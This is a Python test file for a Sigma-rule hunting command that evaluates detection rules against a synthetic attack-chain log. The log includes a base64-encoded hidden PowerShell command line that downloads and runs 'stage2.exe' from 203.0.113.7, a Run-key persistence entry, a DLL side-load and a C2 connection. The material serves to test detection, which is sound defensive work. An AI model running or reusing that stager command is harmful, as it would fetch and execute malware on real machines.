"""Sigma rules over a crafted attack chain whose events are known: each
modifier and condition form against the events it must (and must not)
match; the engine's folded, dictionary-based evaluation against a plain
row-by-row evaluation on a varied capture; the conversion cache; the
`quarvex hunt` command's formats, levels, exit statuses and broken rules."""

from __future__ import annotations

import base64
import csv
import io
import json
import random
import sys
import textwrap

import pytest

from event_logs import mixed_log
from quarvex_reader import open_log
from quarvex_reader.testing import EC_NETWORK, EC_PROCESS, PmlLog, filetime
from quarvex_reader.testing import filesystem as fs
from quarvex_reader.testing import network as net
from quarvex_reader.testing import process as proc
from quarvex_reader.testing import registry as reg
from test_cli import quarvex

pytest.importorskip("pyarrow")
pytest.importorskip("sigma")

from quarvex_reader import hunt  # noqa: E402

T = filetime(1_700_000_100)
TEMP = "C:\\Users\\alice\\AppData\\Local\\Temp"
RUN = "HKCU\\Software\\Microsoft\\Windows\\CurrentVersion\\Run\\"
STAGER = "IWR http://203.0.113.7/stage2.exe -OutFile $env:TEMP\\updater.exe"
PS_COMMAND = ("powershell.exe /NoProfile -w hidden -c \"iex ([Text.Encoding]::ASCII.GetString("
              f"[Convert]::FromBase64String('{base64.b64encode(STAGER.encode()).decode()}')))\"")
NAME_NOT_FOUND = 0xC0000034


class Chain:
    """An attack chain: explorer starts PowerShell, which runs `whoami`
    through cmd, drops updater.exe in Temp, sets a Run key and starts it;
    the updater side-loads a DLL from Temp, connects out and opens a
    document. `index[name]` is each event's index."""

    def __init__(self) -> None:
        log = self.log = PmlLog(computer_name="WS-01")
        self.index: dict[str, int] = {}
        self.explorer = log.add_process(pid=4412, parent_pid=700, process_name="explorer.exe",
                                        image_path="C:\\Windows\\explorer.exe", user="WS-01\\alice",
                                        command_line="C:\\Windows\\Explorer.EXE", integrity="Medium")
        self.ps = log.add_process(pid=5100, parent_pid=4412, process_name="powershell.exe",
                                  image_path="C:\\Windows\\System32\\WindowsPowerShell\\v1.0\\powershell.exe",
                                  command_line=PS_COMMAND, user="WS-01\\alice", integrity="Medium")
        self.cmd = log.add_process(pid=5200, parent_pid=5100, process_name="cmd.exe",
                                   image_path="C:\\Windows\\System32\\cmd.exe", command_line="cmd.exe /c whoami /all",
                                   user="WS-01\\alice", integrity="Medium")
        self.updater = log.add_process(pid=6100, parent_pid=5100, process_name="updater.exe",
                                       image_path=f"{TEMP}\\updater.exe", command_line="updater.exe /silent",
                                       user="WS-01\\alice", integrity="High")
        ps, cmd, upd = self.ps, self.cmd, self.updater
        self.add("ps_created", self.explorer, event_class=EC_PROCESS, operation=proc.OP_PROCESS_CREATE,
                 details=proc.process_create(ps.pid, PS_COMMAND, ps.image_path))
        self.add("ps_start", ps, event_class=EC_PROCESS, operation=proc.OP_PROCESS_START,
                 details=proc.process_start(4412, PS_COMMAND, "C:\\Users\\alice\\"))
        # cmd's own events are not in the capture: its creation is this row.
        self.add("cmd_create", ps, event_class=EC_PROCESS, operation=proc.OP_PROCESS_CREATE,
                 details=proc.process_create(cmd.pid, cmd.command_line, cmd.image_path))
        self.add_fs("dropped", ps, fs.create_file(f"{TEMP}\\updater.exe", disposition=fs.Disposition.CREATE,
                                                  open_result=fs.OpenResult.CREATED))
        self.add("run_key", ps, **reg.set_value(reg.REG_SZ, f"{TEMP}\\updater.exe", path=RUN + "Updater"))
        self.add("run_key_denied", ps, result=NAME_NOT_FOUND,
                 **reg.set_value(reg.REG_SZ, "x", path=RUN + "Other"))
        self.add("upd_created", ps, event_class=EC_PROCESS, operation=proc.OP_PROCESS_CREATE,
                 details=proc.process_create(upd.pid, upd.command_line, upd.image_path))
        self.add("upd_start", upd, event_class=EC_PROCESS, operation=proc.OP_PROCESS_START,
                 details=proc.process_start(ps.pid, upd.command_line, f"{TEMP}\\"))
        self.add("sideload", upd, event_class=EC_PROCESS, operation=proc.OP_LOAD_IMAGE,
                 details=proc.load_image(0x7FF0000, 0x1000, f"{TEMP}\\version.dll"))
        self.add("kernel32", upd, event_class=EC_PROCESS, operation=proc.OP_LOAD_IMAGE,
                 details=proc.load_image(0x7FF1000, 0x1000, "C:\\Windows\\System32\\kernel32.dll"))
        self.add("c2", upd, event_class=EC_NETWORK, operation=net.NET_OP_CONNECT,
                 details=net.network_event("192.168.1.20", 50123, "203.0.113.7", 4444))
        self.add("smb", upd, event_class=EC_NETWORK, operation=net.NET_OP_CONNECT,
                 details=net.network_event("192.168.1.20", 50124, "10.1.2.3", 445))
        self.add_fs("document", upd, fs.create_file("C:\\Users\\alice\\Documents\\secrets.docx"))

    def add(self, name, process, **fields) -> None:
        self.index[name] = self.log.add_event(process_index=process.process_index,
                                              timestamp=T + 10_000 * len(self.log.events), **fields)

    def add_fs(self, name, process, detail) -> None:
        self.add(name, process, event_class=detail.event(process_index=0).event_class,
                 operation=int(detail.operation), details=detail.details, extra_details=detail.extra)


def rule_yaml(category: str, detection: str, *, title: str = "Test rule", level: str = "medium",
              rule_id: str = "00000000-0000-0000-0000-000000000001", product: str = "windows") -> str:
    return (f"title: {json.dumps(title)}\nid: {rule_id}\nstatus: test\nlevel: {level}\ntags:\n  - attack.execution\n"
            f"logsource:\n  category: {category}\n  product: {product}\ndetection:\n"
            + textwrap.indent(textwrap.dedent(detection).strip("\n"), "  ") + "\n")


# (name, Sigma category, detection, the chain's events it matches)
CASES = [
    ("contains", "process_creation", "sel:\n  CommandLine|contains: WHOAMI\ncondition: sel", ["cmd_create"]),
    ("startswith", "process_creation", "sel:\n  CommandLine|startswith: 'POWERSHELL.exe /noprofile'\ncondition: sel",
     ["ps_start"]),
    ("endswith", "process_creation", "sel:\n  Image|endswith: '\\temp\\UPDATER.EXE'\ncondition: sel", ["upd_start"]),
    ("equals", "process_creation", "sel:\n  Image: 'c:\\windows\\system32\\cmd.exe'\ncondition: sel", ["cmd_create"]),
    ("list is any", "process_creation",
     "sel:\n  CommandLine|contains:\n    - whoami\n    - /silent\ncondition: sel", ["cmd_create", "upd_start"]),
    ("all", "process_creation", "sel:\n  CommandLine|contains|all: [whoami, /all]\ncondition: sel", ["cmd_create"]),
    ("all, one missing", "process_creation", "sel:\n  CommandLine|contains|all: [whoami, /priv]\ncondition: sel",
     []),
    ("re is case-sensitive", "process_creation", "sel:\n  CommandLine|re: 'WHOAMI'\ncondition: sel", []),
    ("re", "process_creation", "sel:\n  CommandLine|re: 'who.mi\\s+/all$'\ncondition: sel", ["cmd_create"]),
    ("re with i", "process_creation", "sel:\n  CommandLine|re|i: '^CMD\\.EXE /C'\ncondition: sel", ["cmd_create"]),
    ("cased", "process_creation", "sel:\n  CommandLine|cased|contains: WHOAMI\ncondition: sel", []),
    ("windash", "process_creation", "sel:\n  CommandLine|windash|contains: ' -noprofile '\ncondition: sel",
     ["ps_start"]),
    ("no windash", "process_creation", "sel:\n  CommandLine|contains: ' -noprofile '\ncondition: sel", []),
    ("base64offset", "process_creation",
     "sel:\n  CommandLine|base64offset|contains: 'http://203.0.113.7/'\ncondition: sel", ["ps_start"]),
    ("base64", "process_creation", "sel:\n  CommandLine|base64|contains: 'IWR ht'\ncondition: sel", ["ps_start"]),
    ("base64offset, other text", "process_creation",
     "sel:\n  CommandLine|base64offset|contains: 'http://198.51.100.1/'\ncondition: sel", []),
    ("wildcards inside", "process_creation",
     "sel:\n  Image: 'C:\\Users\\\\*\\AppData\\Local\\Temp\\upd?ter.exe'\ncondition: sel", ["upd_start"]),
    ("backslash before a wildcard escapes it", "process_creation",
     "sel:\n  Image: 'C:\\Users\\*\\AppData\\Local\\Temp\\upd?ter.exe'\ncondition: sel", []),
    ("single wildcard needs one character", "process_creation",
     "sel:\n  Image: 'C:\\Users\\\\*\\Temp\\upd?ater.exe'\ncondition: sel", []),
    ("escaped wildcard is literal", "process_creation", "sel:\n  CommandLine|contains: 'who\\*'\ncondition: sel", []),
    ("null", "process_creation", "sel:\n  Image|endswith: .exe\n  CurrentDirectory: null\ncondition: sel",
     ["cmd_create"]),
    ("and, or, not", "process_creation",
     "a:\n  ParentImage|endswith: '\\powershell.exe'\nb:\n  Image|endswith: '\\cmd.exe'\n"
     "c:\n  IntegrityLevel: High\ncondition: a and not (b or c)", []),
    ("or and not", "process_creation",
     "a:\n  ParentImage|endswith: '\\powershell.exe'\nb:\n  Image|endswith: '\\cmd.exe'\n"
     "condition: a and not b", ["upd_start"]),
    ("1 of", "process_creation",
     "sel_a:\n  CommandLine|contains: whoami\nsel_b:\n  IntegrityLevel: high\nother:\n  Image|endswith: .exe\n"
     "condition: 1 of sel_*", ["cmd_create", "upd_start"]),
    ("all of", "process_creation",
     "sel_a:\n  ParentImage|endswith: '\\powershell.exe'\nsel_b:\n  User|startswith: 'ws-01\\'\n"
     "condition: all of sel_*", ["cmd_create", "upd_start"]),
    ("all of them", "process_creation",
     "a:\n  Image|endswith: .exe\nb:\n  CommandLine|contains: /silent\ncondition: all of them", ["upd_start"]),
    ("field the view lacks only excludes", "process_creation",
     "sel:\n  Image|endswith: '\\cmd.exe'\nfilter:\n  OriginalFileName: Cmd.Exe\ncondition: sel and not filter",
     ["cmd_create"]),
    ("field the view lacks never matches", "process_creation",
     "sel:\n  Image|endswith: .exe\n  Hashes|contains: 'MD5='\ncondition: sel", []),
    ("number", "network_connection", "sel:\n  DestinationPort: 4444\ncondition: sel", ["c2"]),
    ("cidr", "network_connection", "sel:\n  DestinationIp|cidr:\n    - 10.0.0.0/8\n    - 172.16.0.0/12\n"
     "condition: sel", ["smb"]),
    ("cidr excluded", "network_connection",
     "sel:\n  Initiated: 'true'\nfilter:\n  DestinationIp|cidr: 10.0.0.0/8\ncondition: sel and not filter", ["c2"]),
    ("image load", "image_load", "sel:\n  ImageLoaded|endswith: .dll\nfilter:\n  ImageLoaded|startswith: "
     "'C:\\Windows\\System32\\'\ncondition: sel and not filter", ["sideload"]),
    ("registry_set", "registry_set", "sel:\n  TargetObject|contains: '\\CurrentVersion\\Run\\'\n"
     "  Details|contains: '\\Temp\\'\ncondition: sel", ["run_key"]),
    ("registry_event spans the registry rows", "registry_event",
     "sel:\n  TargetObject|contains: '\\CurrentVersion\\Run\\'\ncondition: sel", ["run_key"]),
    ("file_event", "file_event", "sel:\n  TargetFilename|endswith: '\\Temp\\updater.exe'\ncondition: sel",
     ["dropped"]),
    ("file_access", "file_access", "sel:\n  TargetFilename|endswith: .docx\ncondition: sel", ["document"]),
    ("exists", "process_creation", "sel:\n  CurrentDirectory|exists: true\ncondition: sel", ["ps_start", "upd_start"]),
    ("numeric comparison", "network_connection", "sel:\n  DestinationPort|gte: 1000\ncondition: sel", ["c2"]),
]


@pytest.fixture(scope="module")
def chain(tmp_path_factory):
    c = Chain()
    c.path = str(c.log.write(tmp_path_factory.mktemp("hunt") / "chain.pml"))
    return c


@pytest.fixture(autouse=True)
def sigma_cache(tmp_path, monkeypatch):
    folder = tmp_path / "sigma-cache"
    monkeypatch.setenv(hunt.CACHE_ENV, str(folder))
    return folder


def write_rules(folder, rules: dict[str, str]):
    folder.mkdir(parents=True, exist_ok=True)
    for name, text in rules.items():
        (folder / name).write_text(text, encoding="utf-8")
    return folder


@pytest.mark.parametrize("name,category,detection,expected", CASES, ids=[c[0] for c in CASES])
def test_each_rule_matches_exactly_its_events(chain, tmp_path, name, category, detection, expected):
    path = write_rules(tmp_path / "rules", {"r.yml": rule_yaml(category, detection, title=name)})
    rules = hunt.load_rules(path)
    assert (len(rules.rules), rules.unreadable) == (1, [])
    with open_log(chain.path) as log:
        matches = log.hunt(rules)
    assert sorted(m["event_index"] for m in matches) == sorted(chain.index[e] for e in expected)
    for match in matches:
        assert match["title"] == name and match["level"] == "medium" and match["tags"] == ["attack.execution"]


def test_a_match_names_the_event_its_process_and_the_tested_fields(chain, tmp_path):
    path = write_rules(tmp_path / "rules", {"r.yml": rule_yaml(
        "process_creation", "sel:\n  CommandLine|contains: whoami\n  ParentImage|endswith: powershell.exe\n"
                            "hashes:\n  Hashes|contains: x\ncondition: sel or hashes", rule_id="5f1b1b7e-0000-4000-8000-000000000001")})
    with open_log(chain.path) as log:
        matches = log.hunt(path)
        row = log.sysmon(indices=[chain.index["cmd_create"]]).to_pylist()[0]
    assert matches == [{
        "rule_id": "5f1b1b7e-0000-4000-8000-000000000001", "title": "Test rule", "level": "medium",
        "tags": ["attack.execution"], "event_index": chain.index["cmd_create"], "time": row["UtcTime"],
        "category": "process_creation", "process": chain.cmd.image_path, "pid": chain.cmd.pid,
        "fields": {"CommandLine": chain.cmd.command_line, "ParentImage": chain.ps.image_path}}]


def test_levels_order_and_the_level_floor(chain, tmp_path):
    detection = "sel:\n  Image|endswith: .exe\ncondition: sel"
    rules = {f"{level}.yml": rule_yaml("process_creation", detection, title=level, level=level,
                                       rule_id=f"00000000-0000-0000-0000-00000000000{i}")
             for i, level in enumerate(hunt.LEVELS)}
    path = write_rules(tmp_path / "rules", rules)
    with open_log(chain.path) as log:
        every = log.hunt(path)
        high = log.hunt(path, level="HIGH")
        with pytest.raises(ValueError, match="level"):
            log.hunt(path, level="severe")
        with pytest.raises(TypeError, match="level"):
            log.hunt(path, level=3)
    levels = [m["level"] for m in every]
    assert levels == sorted(levels, key=hunt.LEVELS.index, reverse=True)
    assert set(levels) == set(hunt.LEVELS)
    assert {m["level"] for m in high} == {"high", "critical"}
    assert [m for m in every if m["level"] in ("high", "critical")] == high


BROKEN = {
    "a_not_yaml.yml": "title: [unclosed\n  detection: {",
    "b_no_condition.yml": "title: No condition\nlogsource:\n  category: process_creation\n"
                          "detection:\n  sel:\n    Image: x\n",
    "c_keywords.yml": rule_yaml("process_creation", "keywords:\n  - whoami\ncondition: keywords", title="Keywords"),
    "d_lookbehind.yml": rule_yaml("process_creation", "sel:\n  CommandLine|re: '(?<=cmd)\\.exe'\ncondition: sel",
                                  title="Lookbehind"),
    "e_field_reference.yml": rule_yaml("process_creation", "sel:\n  Image|fieldref: ParentImage\ncondition: sel",
                                       title="Field reference"),
}


def test_broken_and_unsupported_rules_are_skipped_and_the_rest_runs(chain, tmp_path):
    good = rule_yaml("process_creation", "sel:\n  CommandLine|contains: whoami\ncondition: sel")
    linux = rule_yaml("process_creation", "sel:\n  Image|endswith: /bash\ncondition: sel", product="linux")
    dns = rule_yaml("dns_query", "sel:\n  QueryName|endswith: .onion\ncondition: sel")
    folder = tmp_path / "rules"
    write_rules(folder, {**BROKEN, "linux.yml": linux, "dns.yml": dns, "notes.txt": "not a rule"})
    write_rules(folder / "nested", {"good.yaml": good})
    rules = hunt.load_rules(folder)
    assert [r.source for r in rules.rules] == [str(folder / "nested" / "good.yaml")]
    assert rules.unsupported == 2
    assert sorted(name for name, _ in rules.unreadable) == sorted(str(folder / n) for n in BROKEN)
    reasons = dict(rules.unreadable)
    assert "keyword" in reasons[str(folder / "c_keywords.yml")]
    assert "field reference" in reasons[str(folder / "e_field_reference.yml")]
    assert rules.summary() == "8 rules read, 2 skipped (unsupported logsource), 5 unreadable"
    with open_log(chain.path) as log, pytest.warns(hunt.HuntWarning, match="5 rule"):
        assert [m["event_index"] for m in log.hunt(folder)] == [chain.index["cmd_create"]]


@pytest.mark.parametrize("rules,error,message", [(None, TypeError, "rules must be"), ([3], TypeError, "rules must"),
                                                 (b"rules/", TypeError, "rules must"),
                                                 ("no/such/folder", FileNotFoundError, "no/such/folder")])
def test_bad_rule_arguments(chain, rules, error, message):
    with open_log(chain.path) as log, pytest.raises(error, match=message):
        log.hunt(rules)


# -- the evaluation against a plain one ------------------------------------------------------------


def plain_eval(expr, row: dict, columns: set) -> bool:
    """Row-by-row Sigma semantics over one view row, for comparison."""
    kind = expr[0]
    if kind == "and":
        return all(plain_eval(x, row, columns) for x in expr[1:])
    if kind == "or":
        return any(plain_eval(x, row, columns) for x in expr[1:])
    if kind == "not":
        return not plain_eval(expr[1], row, columns)
    _, field, op, arg = expr
    value = row.get(field) if field in columns else None
    if op == "null":
        return value is None
    if op == "exists":
        return (value is not None) == arg
    if value is None:
        return False
    text = str(value)
    if op.endswith("_cased"):
        op = op[:-len("_cased")]
    else:
        text = text.lower()
    import re
    return {"eq": lambda: text == arg, "sw": lambda: text.startswith(arg), "ew": lambda: text.endswith(arg),
            "ct": lambda: arg in text,
            "re": lambda: re.search((f"(?{arg[1]})" if arg[1] else "") + arg[0], str(value)) is not None}[op]()


def random_rules(view_rows: list[dict], rng: random.Random, count: int) -> list[hunt.Rule]:
    """Rules of leaves cut from the view's own values, so that some hold."""
    fields = ["Image", "CommandLine", "TargetFilename", "ImageLoaded", "ParentImage", "DestinationIp", "Hashes"]
    cats = sorted({r["category"] for r in view_rows})

    def leaf():
        field = rng.choice(fields)
        values = [r[field] for r in view_rows if r.get(field)] or ["x"]
        value = rng.choice(values)
        cut = rng.randrange(1, max(2, len(value)))
        op = rng.choice(["eq", "sw", "ew", "ct", "re", "null", "ct_cased"])
        arg = {"eq": value.lower(), "sw": value[:cut].lower(), "ew": value[cut:].lower() or "x",
               "ct": value[cut // 2:cut].lower() or "x", "re": [r"\\" + rng.choice("abcdefw") + ".", "i"],
               "null": None, "ct_cased": value[cut // 2:cut].upper() or "X"}[op]
        return ["f", field, op, arg]

    def tree(depth):
        if depth == 0 or rng.random() < 0.3:
            return leaf()
        kind = rng.choice(["and", "or", "not"])
        if kind == "not":
            return ["not", tree(depth - 1)]
        return [kind, *(tree(depth - 1) for _ in range(rng.randrange(2, 4)))]

    return [hunt.Rule(f"r{i}", f"rule {i}", "low", [], [rng.choice(cats)], tree(3)) for i in range(count)]


def test_the_engine_agrees_with_a_row_by_row_evaluation(write_log):
    path = write_log(mixed_log(5, n_events=600))
    with open_log(path) as log:
        view = log.sysmon()
    rows = view.to_pylist()
    columns = set(view.column_names)
    rules = random_rules(rows, random.Random(11), 300)
    got = {(m["rule_id"], m["event_index"]) for m in hunt.hunt_view(view, rules)}
    expected = {(r.rule_id, row["event_index"]) for r in rules for row in rows
                if row["category"] in r.categories and plain_eval(r.expr, row, columns)}
    assert got == expected
    assert 0 < len(expected) < len(rules) * len(rows)  # neither nothing nor everything


@pytest.mark.parametrize("categories", [{"file_access"}, {"registry_set", "process_creation", "image_load"}, set()])
def test_the_view_of_some_categories_is_those_rows_of_the_whole_view(write_log, categories):
    from quarvex_reader.sysmon import to_arrow

    path = write_log(mixed_log(8, n_events=500))
    with open_log(path) as log:
        whole = log.sysmon().to_pylist()
        some = to_arrow(log, categories=categories).to_pylist()
    assert some == [row for row in whole if row["category"] in categories]
    assert not categories or some


# -- the cache ---------------------------------------------------------------------------------------


def test_a_second_load_comes_from_the_cache_without_pysigma(chain, tmp_path, sigma_cache, monkeypatch):
    rules = {f"r{i}.yml": rule_yaml(c[1], c[2], title=c[0]) for i, c in enumerate(CASES)}
    folder = write_rules(tmp_path / "rules", rules)
    first = hunt.load_rules(folder)
    assert (first.parsed_files, first.cached_files) == (len(CASES), 0)
    for name in [m for m in sys.modules if m == "sigma" or m.startswith("sigma.")]:
        monkeypatch.setitem(sys.modules, name, None)
    again = hunt.load_rules(folder)
    assert (again.parsed_files, again.cached_files) == (0, len(CASES))
    assert [r.to_json() for r in again.rules] == [r.to_json() for r in first.rules]
    # A changed file is converted again, and without pySigma that fails naming the extra.
    (folder / "r0.yml").write_text(rules["r0.yml"].replace("WHOAMI", "net user"), encoding="utf-8")
    with pytest.raises(ImportError, match=r"quarvex_reader\[hunt\]"):
        hunt.load_rules(folder)


@pytest.mark.parametrize("damage", ["", "{not json", '{"key": "x", "rules": [], "errors": [], "unsupported": 0}',
                                    "[1, 2]", None])
def test_a_damaged_cache_entry_is_rebuilt(chain, tmp_path, sigma_cache, damage):
    folder = write_rules(tmp_path / "rules", {"r.yml": rule_yaml("process_creation", CASES[0][2])})
    hunt.load_rules(folder)
    (entry,) = sigma_cache.glob("*.json")
    if damage is None:  # an entry whose rule lost a key
        data = json.loads(entry.read_text())
        del data["rules"][0]["expr"]
        damage = json.dumps(data)
    entry.write_text(damage)
    rules = hunt.load_rules(folder)
    assert rules.parsed_files == 1
    with open_log(chain.path) as log:
        assert [m["event_index"] for m in log.hunt(rules)] == [chain.index["cmd_create"]]
    assert json.loads(entry.read_text())["rules"] == [r.to_json() for r in rules.rules]


# -- the command -----------------------------------------------------------------------------------


@pytest.fixture
def rule_folder(tmp_path):
    return write_rules(tmp_path / "rules", {
        "whoami.yml": rule_yaml("process_creation", CASES[0][2], title="Whoami", level="low",
                                rule_id="00000000-0000-0000-0000-00000000000a"),
        "sideload.yml": rule_yaml("image_load", "sel:\n  ImageLoaded|contains: '\\Temp\\'\ncondition: sel",
                                  title="DLL from Temp", level="high", rule_id="00000000-0000-0000-0000-00000000000b"),
        "run.yml": rule_yaml("registry_set", "sel:\n  TargetObject|contains: '\\Run\\'\ncondition: sel",
                             title="Run key", level="critical", rule_id="00000000-0000-0000-0000-00000000000c"),
        "broken.yml": BROKEN["b_no_condition.yml"],
    })


def test_the_command_in_each_format(chain, rule_folder):
    done = quarvex("hunt", chain.path, "--rules", rule_folder, "-f", "jsonl")
    assert done.returncode == 0, done.stderr
    lines = [json.loads(line) for line in done.stdout.splitlines()]
    assert [(m["title"], m["event_index"]) for m in lines] == [
        ("Run key", chain.index["run_key"]), ("DLL from Temp", chain.index["sideload"]),
        ("Whoami", chain.index["cmd_create"])]
    assert list(lines[0]) == list(hunt.MATCH_COLUMNS)
    stderr = done.stderr.splitlines()
    assert stderr[0].startswith(f"quarvex: warning: {rule_folder / 'broken.yml'}: skipped: ")
    assert stderr[1] == "hunt: 4 rules read, 0 skipped (unsupported logsource), 1 unreadable; 3 matches in 1 capture"
    with open_log(chain.path) as log, pytest.warns(hunt.HuntWarning):
        assert lines == log.hunt(rule_folder)
    done = quarvex("hunt", chain.path, "--rules", rule_folder, "-f", "csv", "--level", "high", "-q")
    assert done.returncode == 0 and done.stderr.startswith("quarvex: warning:")
    table = list(csv.DictReader(io.StringIO(done.stdout)))
    assert [(r["level"], r["event_index"], r["tags"]) for r in table] == [
        ("critical", str(chain.index["run_key"]), '["attack.execution"]'),
        ("high", str(chain.index["sideload"]), '["attack.execution"]')]
    assert json.loads(table[1]["fields"]) == {"ImageLoaded": f"{TEMP}\\version.dll"}
    done = quarvex("hunt", chain.path, "--rules", rule_folder, "-f", "table", "-q")
    assert done.returncode == 0
    blocks = [line for line in done.stdout.splitlines() if "match" in line]
    assert [b.split("(")[0].split() for b in blocks] == [["CRITICAL", "Run", "key"], ["HIGH", "DLL", "from", "Temp"],
                                                         ["LOW", "Whoami"]]


def test_exit_status_and_more_than_one_capture(chain, rule_folder, tmp_path):
    copy = tmp_path / "copy.pml"
    copy.write_bytes(open(chain.path, "rb").read())
    done = quarvex("hunt", chain.path, copy, "--rules", rule_folder / "whoami.yml", "-f", "jsonl", "--fail-on-match")
    assert done.returncode == 1, done.stderr
    assert [(m["capture"], m["event_index"]) for m in map(json.loads, done.stdout.splitlines())] == \
        [(chain.path, chain.index["cmd_create"]), (str(copy), chain.index["cmd_create"])]
    done = quarvex("hunt", chain.path, "--rules", rule_folder / "whoami.yml", "--level", "medium", "-f", "jsonl",
                   "--fail-on-match")
    assert (done.returncode, done.stdout) == (0, "")
    done = quarvex("hunt", chain.path, "--rules", rule_folder, "-f", "jsonl")
    assert done.returncode == 0 and done.stdout


@pytest.mark.parametrize("args,message", [
    (["{log}", "--rules", "{tmp}/none"], "--rules: {tmp}/none: no such file or folder"),
    (["{tmp}/none.pml", "--rules", "{rules}"], "{tmp}/none.pml: no such file"),
    (["{log}"], "Missing option '--rules'"),
    (["{log}", "--rules", "{rules}", "--level", "severe"], "--level"),
])
def test_user_errors_are_one_line(chain, rule_folder, tmp_path, args, message):
    fill = {"log": chain.path, "tmp": tmp_path, "rules": rule_folder}
    done = quarvex("hunt", *[a.format(**fill) for a in args])
    assert done.returncode == 2
    assert len(done.stderr.strip().splitlines()) == 1 and "Traceback" not in done.stderr
    assert message.format(**fill) in done.stderr


def test_without_pysigma_the_command_names_the_extra(chain, rule_folder, monkeypatch, capsys):
    from quarvex_reader.cli import common
    from quarvex_reader.cli.main import cli

    for name in [m for m in sys.modules if m == "sigma" or m.startswith("sigma.")]:
        monkeypatch.setitem(sys.modules, name, None)
    monkeypatch.setitem(sys.modules, "sigma", None)
    assert common.run(cli, ["hunt", chain.path, "--rules", str(rule_folder), "-f", "jsonl"]) == 2
    err = capsys.readouterr().err
    assert err == "quarvex: error: " + hunt.MISSING_SIGMA + "\n"
